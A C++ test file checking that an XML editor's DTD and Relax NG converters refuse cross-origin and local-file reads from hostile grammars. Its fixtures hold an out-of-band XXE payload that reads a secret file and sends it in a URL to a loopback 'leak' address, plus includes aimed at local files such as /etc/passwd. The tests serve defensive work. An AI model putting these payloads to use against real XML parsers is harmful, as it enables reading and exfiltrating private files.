// The grammar converters under the rule of what a grammar may read: the
// rule's table (referrer, target, the network preference), then the DTD
// and Relax NG converters on hostile grammars with a grammar source that
// records every URL asked of it and serves a server's texts from memory: no
// refused URL is asked, no file's text reaches an error, and the builds the
// preload asks for run aside and join the memory cache on the main thread.
#include <condition_variable>
#include <filesystem>
#include <map>
#include <mutex>
#include <set>
#include <thread>

#include "Grammars/DTD2Syntax_xT.h"
#include "Grammars/GrammarSources_y.h"
#include "Grammars/RelaxNGLoader_y.h"
#include "GrammarTestSupport.h"
#include "SyntaxManagerTestSupport.h"
#include "System/MainThreadDispatcher_y.h"
#include "XML/InternetProtocol_y.h"
#include "XML/MSXMLFactory_y.h"
#include "XML/XMLInputData_y.h"

namespace {

// The network preference for one scope.
class TyNetworkFetches {
 public:
  explicit TyNetworkFetches(bool Allowed) : _Before(NetworkGrammarFetches()) { SetNetworkGrammarFetches(Allowed); }
  ~TyNetworkFetches() { SetNetworkGrammarFetches(_Before); }

 private:
  bool _Before;
};

TEST(GrammarRule, WhatAGrammarMayReadByReferrerAndTarget) {
  struct {
    const char16_t* Referrer;
    const char16_t* Target;
    bool Off, On;  // the answer with network fetches off, on
  } const Cases[] = {
      {u"file:///g/a.dtd", u"file:///other/secret.txt", true, true},
      {u"file:///g/a.dtd", u"http://127.0.0.1:9/leak", false, true},
      {u"file:///g/a.rng", u"https://example.org/b.rng", false, true},
      {u"file:///g/a.dtd", u"zip:http://example.org/g.zip!/b.ent", false, true},
      {u"", u"http://example.org/b.dtd", false, true},
      {u"http://example.org/a.dtd", u"http://example.org/b.ent", true, true},
      // Origins compare as text, as the validation's entity guard compares them.
      {u"http://example.org/a.dtd", u"http://EXAMPLE.org/b.ent", false, false},
      {u"http://example.org/a.dtd", u"file:///home/u/secret.txt", false, false},
      {u"http://example.org/a.dtd", u"/home/u/secret.txt", false, false},
      {u"http://example.org/a.dtd", u"http://example.org:8080/b.ent", false, false},
      {u"http://example.org/a.dtd", u"https://example.org/b.ent", false, false},
      {u"http://example.org/a.dtd", u"http://other.example/b.ent", false, false},
      {u"http://u@example.org/a.dtd", u"http://example.org/b.ent", false, false},
      {u"zip:http://example.org/g.zip!/a.dtd", u"file:///home/u/secret.txt", false, false},
      {u"ftp://example.org/a.rng", u"file:///etc/passwd", false, false},
  };
  for (const auto& C : Cases) {
    SCOPED_TRACE(CharToUTF8Lenient(String(C.Referrer)) + " -> " + CharToUTF8Lenient(String(C.Target)));
    {
      const TyNetworkFetches Off(false);
      EXPECT_EQ(MayReadGrammarPart(C.Referrer, C.Target), C.Off);
      if (!C.Off) {
        EXPECT_THROW(CheckGrammarPart(C.Referrer, C.Target), QuillException);
      }
    }
    const TyNetworkFetches On(true);
    EXPECT_EQ(MayReadGrammarPart(C.Referrer, C.Target), C.On);
  }
}

// A grammar source that serves files from disk and the texts of
// http://server.example/ from memory, and records every URL asked.
class GrammarRuleTest : public GrammarTest {
 protected:
  GrammarRuleTest() {
    SetGrammarSourceOpener([this](const Ref<IyURL>& U) -> Ref<IyRewindableInputStream> {
      const String Asked = U->getToStr();
      {
        std::lock_guard Guard(Lock);
        this->Asked.insert(CharToUTF8Lenient(Asked));
      }
      if (const auto It = Served.find(CharToUTF8Lenient(Asked)); It != Served.end())
        return New<CyXMLInputDataFromAnsiString>(AnsiString(It->second))->OpenRewindableInputStream();
      if (Asked.starts_with(u"file:")) return OpenXMLInputDataForURL(U)->OpenRewindableInputStream();
      throw QuillFileNotFoundException(u"Not served.");
    });
    Put("secret.txt", Secret);
  }
  ~GrammarRuleTest() override { SetGrammarSourceOpener(nullptr); }
  // Whether a URL starting with Prefix was asked.
  bool WasAsked(const std::string& Prefix) {
    std::lock_guard Guard(Lock);
    for (const std::string& A : Asked)
      if (A.rfind(Prefix, 0) == 0) return true;
    return false;
  }
  // Converts the DTD at SystemID: true on success, else the error's reason.
  bool ConvertDTD(const String& SystemID, std::string& Reason) {
    Ref<IyXMLError> Error;
    const Ref<CyBlobByMemory> Blob = New<CyBlobByMemory>();
    const bool Ok = New<TxDTD2Syntax>()->TranslateURL(u"22.1", SystemID, true, Ref<IyBlob>(Blob), nullptr, Error);
    Reason = Error ? CharToUTF8Lenient(Error->getShortDisplayMessage()) : "";
    if (Ok) {
      EXPECT_EQ(Blob->Data().find(Secret), std::string::npos);
    }
    return Ok;
  }

  const std::string Secret = "S3cret-token";
  std::map<std::string, std::string> Served;
  std::mutex Lock;
  std::set<std::string> Asked;
};

TEST_F(GrammarRuleTest, HostileDTDsReadNothingTheRuleRefusesAndNameNoFileText) {
  const std::string SecretURL = CharToUTF8Lenient(URL("secret.txt"));
  // A local DTD that builds a URL out of a file's text (an out-of-band
  // read), one that names a server's entity, and a server's DTD that names
  // a local file or its own module.
  Put("oob.dtd", "<!ENTITY % file SYSTEM '" + SecretURL +
                     "'>\n<!ENTITY % e \"<!ENTITY &#x25; x SYSTEM 'http://127.0.0.1:9/leak?d=%file;'>\">\n%e; %x;\n"
                     "<!ELEMENT doc EMPTY>");
  Put("remote-entity.dtd", "<!ENTITY % m SYSTEM 'http://127.0.0.1:9/m.ent'>%m;<!ELEMENT doc EMPTY>");
  Served["http://server.example/local.dtd"] =
      "<!ENTITY % f SYSTEM '" + SecretURL + "'>%f;<!ELEMENT doc EMPTY><!ENTITY t '%f;'>";
  Served["http://server.example/other.dtd"] =
      "<!ENTITY % f SYSTEM 'http://other.example/x.ent'>%f;<!ELEMENT doc EMPTY>";
  Served["http://server.example/own.dtd"] = "<!ENTITY % m SYSTEM 'mod.ent'>%m;";
  Served["http://server.example/mod.ent"] = "<!ELEMENT fromModule EMPTY>";
  struct {
    const char* Name;
    String DTD;
    bool Network;         // network_grammar_fetches
    bool Ok;              // the conversion succeeds
    const char* Refused;  // no URL with this prefix is asked
  } const Cases[] = {
      {"out-of-band", URL("oob.dtd"), false, false, "http:"},
      {"out-of-band with network fetches", URL("oob.dtd"), true, false, "http:"},
      {"server entity of a local DTD", URL("remote-entity.dtd"), false, false, "http:"},
      {"local file of a server's DTD", u"http://server.example/local.dtd", true, false, "file:"},
      {"another server of a server's DTD", u"http://server.example/other.dtd", true, false, "http://other."},
      {"own module of a server's DTD", u"http://server.example/own.dtd", false, true, "file:"},
  };
  for (const auto& C : Cases) {
    SCOPED_TRACE(C.Name);
    const TyNetworkFetches Fetches(C.Network);
    {
      std::lock_guard Guard(Lock);
      Asked.clear();
    }
    std::string Reason;
    EXPECT_EQ(ConvertDTD(C.DTD, Reason), C.Ok) << Reason;
    EXPECT_FALSE(WasAsked(C.Refused)) << "a refused URL was read";
    EXPECT_EQ(Reason.find(Secret), std::string::npos) << Reason;
    if (!C.Ok) {
      EXPECT_FALSE(Reason.empty());
    }
  }
  // The server's own module was read and converted.
  EXPECT_TRUE(WasAsked("http://server.example/mod.ent"));
}

TEST_F(GrammarRuleTest, RelaxNGIncludesAndReferencesFollowTheRule) {
  const std::string NS = "xmlns='http://relaxng.org/ns/structure/1.0'";
  const auto Load = [&](const String& URL) -> std::string {
    Ref<IyFastStringDictionary> Loaded;
    Ref<IyFastStringAssoc> Prefixes;
    try {
      LoadSimplifiedRelaxNGSchema(URL, OpenGrammarSource(New<CyURL>(URL)), Loaded, Prefixes);
      return "";
    } catch (const std::exception& E) {
      return CharToUTF8Lenient(ExceptionMessageW(E));
    }
  };
  Put("include.rng", "<grammar " + NS + "><include href='http://127.0.0.1:9/x.rng'/></grammar>");
  Put("external.rng", "<element name='r' " + NS + "><externalRef href='http://127.0.0.1:9/y.rng'/></element>");
  Put("lib.rng", "<grammar " + NS + "><start><element name='lib'><empty/></element></start></grammar>");
  Served["http://server.example/s.rng"] =
      "<grammar " + NS + "><include href='" + CharToUTF8Lenient(URL("lib.rng")) + "'/></grammar>";
  Served["http://server.example/own.rng"] = "<grammar " + NS + "><include href='lib2.rng'/></grammar>";
  Served["http://server.example/lib2.rng"] =
      "<grammar " + NS + "><start><element name='lib2'><empty/></element></start></grammar>";
  struct {
    const char* Name;
    String Schema;
    bool Ok;
    const char* Refused;
  } const Cases[] = {
      {"server include of a local schema", URL("include.rng"), false, "http://127.0.0.1"},
      {"server reference of a local schema", URL("external.rng"), false, "http://127.0.0.1"},
      {"local include of a server's schema", u"http://server.example/s.rng", false, "file:"},
      {"own include of a server's schema", u"http://server.example/own.rng", true, "file:"},
  };
  const TyNetworkFetches Off(false);
  for (const auto& C : Cases) {
    SCOPED_TRACE(C.Name);
    {
      std::lock_guard Guard(Lock);
      Asked.clear();
    }
    const std::string Error = Load(C.Schema);
    EXPECT_EQ(Error.empty(), C.Ok) << Error;
    EXPECT_FALSE(WasAsked(C.Refused)) << "a refused URL was read";
  }
}

// A grammar source that holds every read until released.
class SyntaxBuildsAsideTest : public SyntaxManagerTest {
 protected:
  SyntaxBuildsAsideTest() {
    SetGrammarSourceOpener([this](const Ref<IyURL>& U) -> Ref<IyRewindableInputStream> {
      std::unique_lock Guard(Lock);
      ++Waiting;
      Changed.notify_all();
      Changed.wait(Guard, [this] { return Released; });
      return OpenXMLInputDataForURL(U)->OpenRewindableInputStream();
    });
  }
  ~SyntaxBuildsAsideTest() override {
    Release();
    WaitForCache();
    SetGrammarSourceOpener(nullptr);
  }
  void Release() {
    std::lock_guard Guard(Lock);
    Released = true;
    Changed.notify_all();
  }
  // Serves the main thread's queue until the DTD's syntax is in the memory
  // cache (at most 30 s).
  bool WaitForCache() {
    const auto Deadline = std::chrono::steady_clock::now() + std::chrono::seconds(30);
    while (!Manager->CachedSyntax(Syn(DTD)) && std::chrono::steady_clock::now() < Deadline) {
      DrainMainThreadQueue();
      std::this_thread::sleep_for(std::chrono::milliseconds(5));
    }
    return Manager->CachedSyntax(Syn(DTD)) != nullptr;
  }

  std::mutex Lock;
  std::condition_variable Changed;
  bool Released = false;
  int Waiting = 0;
  String DTD;
};

TEST_F(SyntaxBuildsAsideTest, AQuietOpenReturnsAtOnceAndTheSyntaxJoinsTheCacheWhenReady) {
  DTD = Put("slow.dtd", "<!ELEMENT doc (part*)><!ELEMENT part EMPTY>");
  {
    const TyGrammarBuildsAside Aside;
    // The read is held: the open answers the empty syntax at once, and a
    // second open while it runs starts no second build.
    EXPECT_FALSE(Manager->OpenDTD(DTD, true, smBuildIfNeeded, false)->getIsValid());
    EXPECT_FALSE(Manager->OpenDTD(DTD, true, smBuildIfNeeded, false)->getIsValid());
  }
  {
    std::unique_lock Guard(Lock);
    ASSERT_TRUE(Changed.wait_for(Guard, std::chrono::seconds(30), [this] { return Waiting > 0; }));
  }
  EXPECT_FALSE(Manager->CachedSyntax(Syn(DTD)));
  Release();
  // Once the build has ended, the main thread takes the syntax into the
  // memory cache; a never-building open then finds it.
  ASSERT_TRUE(WaitForCache());
  EXPECT_TRUE(Manager->OpenDTD(DTD, true, smBuildNever, false)->getIsValid());
  EXPECT_EQ(Waiting, 1) << "the second open started a second build";
  // Outside the scope a quiet open converts at once, as before.
  const String Other = Put("other.dtd", "<!ELEMENT other EMPTY>");
  EXPECT_TRUE(Manager->OpenDTD(Other, true, smBuildIfNeeded, false)->getIsValid());
}

}  // namespace
